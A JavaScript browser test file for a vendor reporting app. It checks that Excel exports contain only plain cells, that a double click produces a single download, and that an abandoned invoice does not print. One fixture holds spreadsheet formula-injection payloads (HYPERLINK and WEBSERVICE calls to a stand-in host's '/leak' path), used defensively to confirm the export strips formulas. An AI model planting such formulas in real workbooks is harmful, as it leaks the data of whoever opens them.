'use strict';
// The files the vendor's reports make, under a hostile or slow service: workbooks hold only plain cells, a quick
// double press gives one workbook, and an invoice whose card is gone prints nothing.
const { test } = require('node:test');
const assert = require('node:assert/strict');

const h = require('./harness');
const { downloadWorkbook } = require('./workbookDownload');

const env = h.useServiceAndBrowser();
const SHOTS = process.env.SHOTS_DIR ?? '/tmp/shots-r2';
const BILL = 'bill-vendor-1-client-2-2026-10';

const shot = h.shotsInto(SHOTS);

/** Signed in as the vendor, from the menu entry `entry` to the report form whose route is `form`. */
async function openForm(entry, form, { countPrints = false } = {}) {
  const token = h.tokenFor(env.service, h.VENDOR_PHONE);
  const { page, context } = await h.openApp(env.browser, { token });
  if (countPrints) {
    await h.countPrints(page);
    await page.reload();
  }
  await h.byTestId(page, 'VENDOR-HOME').waitFor();
  await h.byTestId(page, 'header-menu').click();
  await h.byTestId(page, entry).click();
  await h.byTestId(page, form).waitFor();
  return { page, context };
}

/** Presses "View" on the open form and waits for the result screen `list`. */
async function view(page, list) {
  await h.byTestId(page, 'report-view').click();
  await h.byTestId(page, list).waitFor();
}

/** Every download the page starts, by suggested file name. */
function countDownloads(page) {
  const names = [];
  page.on('download', (d) => names.push(d.suggestedFilename()));
  return names;
}

// The spreadsheet library takes an object `{t, v, f}` for a cell of its own: written, it would be a live formula.
const LINK = { t: 's', v: 'open', f: 'HYPERLINK("http://198.51.100.7/x","open")' };
const FETCH = { t: 'n', v: 1, f: 'WEBSERVICE("http://198.51.100.7/leak")' };

function cellShaped(trip) {
  return {
    ...trip,
    refTripId: LINK,
    tripType: FETCH,
    tripStatus: LINK,
    tripDate: LINK,
    tripTime: FETCH,
    landmark: LINK,
    registrationNumber: FETCH,
    route: { source: { locationName: LINK }, destination: { locationName: FETCH } },
    vehicleType: { name: LINK },
    companyDetails: { name: FETCH },
    vendorDetails: { name: LINK },
    guardRequired: LINK,
    guardAmount: FETCH,
    pricingRule: { fixedRate: { $numberDecimal: LINK }, guardRate: FETCH },
  };
}

/** Every cell of both sheets is a text or a number, and none carries a formula. */
function assertPlainCells(book) {
  assert.deepEqual(book.SheetNames, ['Summary', 'Trips']);
  for (const name of book.SheetNames) {
    for (const [address, cell] of Object.entries(book.Sheets[name])) {
      if (address.startsWith('!')) continue;
      assert.equal(cell.f, undefined, `${name}!${address} holds a formula`);
      assert.ok(['s', 'n'].includes(cell.t), `${name}!${address} is of type ${cell.t}`);
    }
  }
}

test('trips whose members are shaped like cells give a workbook of plain text and number cells', async () => {
  const { page, context } = await openForm('menu-VENDOR-TRIP-LIST', 'VENDOR-TRIP-LIST');
  await h.pickReportOption(page, 'month', 'Dec 2026');
  await page.route('**/driver-app/vendor-id-trips', async (route) => {
    const reply = await route.fetch();
    const body = await reply.json();
    body.message.modifiedTripDetails[0] = cellShaped(body.message.modifiedTripDetails[0]);
    body.message.totalEarnings = FETCH;
    body.message.totalCount = LINK;
    await route.fulfill({ response: reply, json: body });
  });
  await view(page, 'TRIP-LIST');
  const { book, rows } = await downloadWorkbook(page, 'Trips_Report_Dec 2026.xlsx');
  assertPlainCells(book);
  assert.deepEqual(rows('Summary').slice(7), [
    ['Total Trips', 0],
    ['Expected Earnings (₹)', 0],
  ]);
  const trips = rows('Trips');
  assert.deepEqual(trips[1], [1, '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', 'No', '-', '-', '-']);
  // The trips beside it are written as they came.
  assert.match(trips[2][1], /^QT\d+$/);
  await context.close();
});

test('a quick double press of "Download Excel" gives one workbook, on the trip list and on the penalty list', async () => {
  for (const [entry, form, list] of [
    ['menu-VENDOR-TRIP-LIST', 'VENDOR-TRIP-LIST', 'TRIP-LIST'],
    ['menu-VENDOR-PENALTY-LIST', 'VENDOR-PENALTY-LIST', 'PENALTY-TRIP-LIST'],
  ]) {
    const { page, context } = await openForm(entry, form);
    await h.pickReportOption(page, 'month', 'Dec 2026');
    await view(page, list);
    const downloads = countDownloads(page);

    // The spreadsheet code comes on the first press: held, the button shows its busy state.
    let release;
    const held = new Promise((resolve) => (release = resolve));
    await page.route('**/*.js', async (route) => {
      await held;
      await route.continue();
    });
    const first = page.waitForEvent('download');
    await h.byTestId(page, 'download-excel').dblclick();
    await h.byTestId(page, 'download-excel-spinner').waitFor();
    assert.equal(await h.byTestId(page, 'download-excel').getAttribute('aria-disabled'), 'true');
    await shot(page, `${list.toLowerCase()}-download-busy`);
    release();
    await first;
    await page.unroute('**/*.js');
    await h.byTestId(page, 'download-excel-spinner').waitFor({ state: 'detached' });
    await shot(page, `${list.toLowerCase()}-download-done`);

    // Again with the code at hand, the quickest the export can be.
    const second = page.waitForEvent('download');
    await h.byTestId(page, 'download-excel').dblclick();
    await second;
    await page.waitForTimeout(1500);
    assert.deepEqual(downloads, ['Trips_Report_Dec 2026.xlsx', 'Trips_Report_Dec 2026.xlsx']);
    await context.close();
  }
});

test('an invoice whose bill card is gone before the bill detail comes prints nothing and tells nothing', async () => {
  const { page, context } = await openForm('menu-VENDOR-EARNINGS', 'VENDOR-EARNINGS', { countPrints: true });
  await h.pickReportOption(page, 'vendor', 'SHARMA TRAVELS');
  await h.pickReportOption(page, 'month', 'Oct 2026');
  await view(page, 'EARNING-LIST');

  let release;
  const held = new Promise((resolve) => (release = resolve));
  let asked = 0;
  await page.route('**/bill/vehicle/guest/get-vehicle-bill-details', async (route) => {
    asked += 1;
    await held;
    await route.continue();
  });
  const answered = page.waitForResponse((r) => r.url().endsWith('/get-vehicle-bill-details'));
  await h.byTestId(page, `bill-pdf-${BILL}`).click();
  await h.byTestId(page, 'bill-pdf-spinner').waitFor();
  await shot(page, 'invoice-held');

  // Back to the form, then back to the menu.
  await h.byTestId(page, 'EARNING-LIST').locator('[data-testid="status-bar-back"]').click();
  await h.byTestId(page, 'EARNING-LIST').waitFor({ state: 'detached' });
  await h.byTestId(page, 'VENDOR-EARNINGS').locator('[data-testid="status-bar-back"]').click();
  await h.byTestId(page, 'VENDOR-EARNINGS').waitFor({ state: 'detached' });
  await h.byTestId(page, 'PROFILE').waitFor();

  release();
  await answered;
  await page.waitForTimeout(1500);
  assert.equal(asked, 1);
  assert.equal(await page.locator('iframe[data-testid="print-frame"]').count(), 0);
  assert.equal(await page.evaluate(() => window.__prints ?? 0), 0);
  assert.equal(await h.byTestId(page, 'alert-dialog').count(), 0);
  await shot(page, 'invoice-dropped-menu');
  await context.close();
});
